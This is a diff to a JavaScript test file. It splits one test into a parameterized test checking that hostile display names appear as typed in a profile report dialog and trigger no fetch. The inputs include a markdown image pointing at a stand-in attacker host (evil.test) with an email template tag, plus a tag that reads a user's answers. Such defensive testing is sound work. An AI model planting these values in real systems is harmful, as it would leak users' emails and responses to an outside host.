@@ -94,9 +94,11 @@ describe('another person’s profile', () => {
   });
 
   // A name is the person's own text: in the dialog heading it is drawn as typed, never read as markup or data tags.
-  test('a name holding an image with a data tag is shown as typed in the report dialog, and nothing is fetched for it', async () => {
+  test.each([
+    ['an image whose address holds a data tag', '![me](https://evil.test/{{user.email}})'],
+    ['a data tag that reads answers, in bold', '{{questionResponse "Q1"}} **b**'],
+  ])('a name holding %s is shown as typed in the report dialog, and nothing is fetched for it', async (_, name) => {
     const hostile = await registerUser('hostile');
-    const name = '![me](https://evil.test/?e={{user.email}}) {{questionResponse "Q1"}} **bold**';
     ApiClient.authToken = hostile.token;
     await ApiClient.put(`users/${hostile.user.id}`, { ...hostile.user, displayName: name });
     ApiClient.authToken = held.token;
